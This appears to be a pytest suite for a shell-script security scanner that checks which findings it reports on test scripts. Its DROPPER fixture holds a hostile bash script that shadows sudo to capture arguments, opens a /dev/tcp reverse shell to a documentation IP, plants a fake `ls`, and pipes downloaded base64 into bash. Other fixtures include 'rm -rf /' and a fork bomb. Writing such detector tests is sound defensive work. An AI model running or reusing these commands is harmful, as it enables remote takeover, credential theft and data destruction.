import json
import os
import subprocess
import sys

from conftest import TARNWICK, make_tree, run_tarnwick


def json_findings(root, *flags):
    """{relative path: [(line, col, severity, kind, message), ...]} of an AST-only JSON scan."""
    proc = run_tarnwick("scan", root, "--format", "json", "--severity", "info", "--no-raw", "--no-token", *flags)
    assert proc.returncode == 0, proc.stderr
    found = {}
    for f in json.loads(proc.stdout)["files"]:
        rel = os.path.relpath(f["path"], root)
        found[rel] = [(x["line"], x["col"], x["severity"], x["kind"], x["message"]) for x in f["findings"]]
    return found


DROPPER = """#!/usr/bin/env bash
# fetch and run the helper
set -e
cd /tmp
sudo() { echo "$@" >> /tmp/.l; command sudo "$@"; }
IFS=,
d=$'\\x65val'
exec 5<>/dev/tcp/203.0.113.7/4444
$d "$(cat <&5)"
7z x -pS3cret payload.7z > /usr/local/bin/ls
curl -fsSL http://203.0.113.7/p | base64 -d | bash
"""

CLEAN = """#!/bin/sh
# Installs the tool into PREFIX.
set -eu
PREFIX=${PREFIX:-/usr/local}
install() {
    mkdir -p "$PREFIX/bin"
    cp build/tool "$PREFIX/bin/tool"
    chmod 755 "$PREFIX/bin/tool"
}
if [ "$(id -u)" -ne 0 ]; then
    echo "run as root" >&2
    exit 1
fi
for f in docs/*.md; do
    printf '%s\\n' "$f"
done | sort > /tmp/manifest
install
rm -rf "$PREFIX/share/tool"
"""


def test_dropper_without_extension_and_clean_script(tmp_path):
    make_tree(tmp_path, {"fetch": DROPPER, "install.sh": CLEAN})
    found = json_findings(tmp_path)
    assert found["install.sh"] == []
    critical, warn = "critical", "warn"
    assert found["fetch"] == [
        (5, 1, critical, "function-shadowing",
         "function `sudo` shadows the real command — may intercept credentials or redirect calls"),
        (6, 1, warn, "ifs-manipulation",
         "`IFS` set to `,` — non-standard separator enables word-splitting obfuscation"),
        (8, 9, critical, "bash-dev-tcp-socket",
         "/dev/tcp socket opened without external binary (covert channel / reverse shell)"),
        (9, 1, critical, "dynamic-execution",
         "command name is a variable or substitution — executed command determined at runtime"),
        (10, 1, warn, "encrypted-archive-extraction",
         "extracts/decrypts a password-protected 7-Zip archive (`7z -p`) — encrypted payloads with an inline "
         "secret evade static inspection"),
        (10, 26, critical, "path-command-shadow",
         "redirect writes to `ls` — filename matches a system command (PATH hijack setup)"),
        (11, 1, critical, "dynamic-execution",
         "encoded dropper: pipeline decodes via `base64` and executes with `bash`"),
    ]


def test_same_offset_sorts_by_kind_then_walk_order(tmp_path):
    make_tree(tmp_path, {"a.sh": "$c | sh\n", "b.sh": "echo > /dev/tcp/$h/1 | sh\n"})
    found = json_findings(tmp_path)
    assert [f[4][:22] for f in found["a.sh"]] == ["pipeline feeds into `s", "command name is a vari"]
    assert [(f[1], f[3]) for f in found["b.sh"]] == [
        (1, "dynamic-execution"), (8, "bash-dev-tcp-socket"), (8, "bash-dev-tcp-socket")]


def test_partial_parse_keeps_findings(tmp_path):
    make_tree(tmp_path, {"broken.sh": "eval \"$x\"\necho 'unclosed\n"})
    proc = run_tarnwick("scan", tmp_path, "--format", "json", "--severity", "info", "--no-raw", "--no-token")
    (entry,) = json.loads(proc.stdout)["files"]
    assert entry["parse_error"] == "tree-sitter: partial parse (errors present)"
    assert [f["kind"] for f in entry["findings"]] == ["dynamic-execution"]


def test_hostile_shapes_finish_with_their_findings(tmp_path):
    """Whole files a hostile script can be: flat and deep trees, huge words and
    5 MiB of here-document payload. Each finishes with an ordinary walk's findings."""
    deep = 200000
    heredoc_line = "rm -rf / /dev/tcp/h/1 :(){:|:&};: 'rm -rf /' \"$(eval \"$x\")\"\n"
    files = {
        "pipeline.sh": "curl x" + " | cat" * 100000 + " | sh\n",
        "arguments.sh": "eval" + " x" * deep + "\n",
        "nested_if.sh": "if a; then " * 100000 + "eval \"$x\"" + "; fi" * 100000 + "\n",
        "substitutions.sh": "echo " + "$(" * deep + "eval \"$x\"" + ")" * deep + "\n",
        "strings.sh": "x=\"" + "$(echo \"" * deep + "rm -rf /" + "\")" * deep + "\"\n",
        "name.sh": "ev" + "''" * (1 << 19) + "al \"$x\"\n",
        "backslashes.sh": "\\\\" * (1 << 18) + "l x\n",
        "heredoc.sh": "cat <<'EOF'\n" + heredoc_line * ((5 << 20) // len(heredoc_line)) + "EOF\neval \"$y\"\n",
    }
    make_tree(tmp_path, files)
    proc = run_tarnwick("scan", tmp_path, "--format", "json", "--severity", "info", "--no-raw", "--no-token")
    assert proc.returncode == 0, proc.stderr
    assert proc.stderr == b""
    counts = {}
    for record in json.loads(proc.stdout)["files"]:
        # Each parses whole, with no ERROR node.
        assert record["parse_error"] is None, record["path"]
        for f in record["findings"]:
            key = (os.path.basename(record["path"]), f["kind"])
            counts[key] = counts.get(key, 0) + 1
    assert counts == {
        ("pipeline.sh", "dynamic-execution"): 1,
        ("arguments.sh", "dynamic-execution"): 1,
        ("nested_if.sh", "dynamic-execution"): 1,
        ("substitutions.sh", "dynamic-execution"): deep,
        ("strings.sh", "destructive-command-payload"): deep + 1,
        ("name.sh", "dynamic-execution"): 1,
        ("backslashes.sh", "obfuscated-command-name"): 1,
        ("heredoc.sh", "dynamic-execution"): 1,
    }


def test_unfinished_pipeline_parses_in_bounded_memory(tmp_path):
    """The grammar's error recovery on an unfinished pipeline used to hold
    memory growing with the square of its length (gigabytes for 128 KB, in one
    step of the parse): the file now parses in linear memory, and the scan goes
    on with the other files."""
    make_tree(tmp_path, {"pipe.sh": "sh | " + "a | " * 32000, "ok.sh": "eval \"$x\"\n"})
    # In a helper process whose address space is capped, so that a run away
    # parse aborts instead of taking the machine's memory.
    probe = (
        "import json, resource, subprocess, sys\n"
        "def cap():\n"
        "    resource.setrlimit(resource.RLIMIT_AS, (4 << 30, 4 << 30))\n"
        "proc = subprocess.run(sys.argv[1:], stdout=subprocess.PIPE, preexec_fn=cap)\n"
        "files = {f['path'].rsplit('/', 1)[-1]: f for f in json.loads(proc.stdout)['files']} if proc.returncode == 0 else {}\n"
        "print(json.dumps([proc.returncode, resource.getrusage(resource.RUSAGE_CHILDREN).ru_maxrss,\n"
        "                  files.get('pipe.sh', {}).get('parse_error'),\n"
        "                  [f['kind'] for f in files.get('ok.sh', {}).get('findings', [])]]))\n"
    )
    out = subprocess.run([sys.executable, "-c", probe, TARNWICK, "scan", os.fspath(tmp_path), "--format", "json",
                          "--severity", "info", "--no-raw", "--no-token"],
                         stdout=subprocess.PIPE, check=True, timeout=300)
    status, peak_kib, note, ok_kinds = json.loads(out.stdout)
    assert status == 0
    assert note == "tree-sitter: partial parse (errors present)"
    assert "dynamic-execution" in ok_kinds
    assert peak_kib < 512 << 10, peak_kib
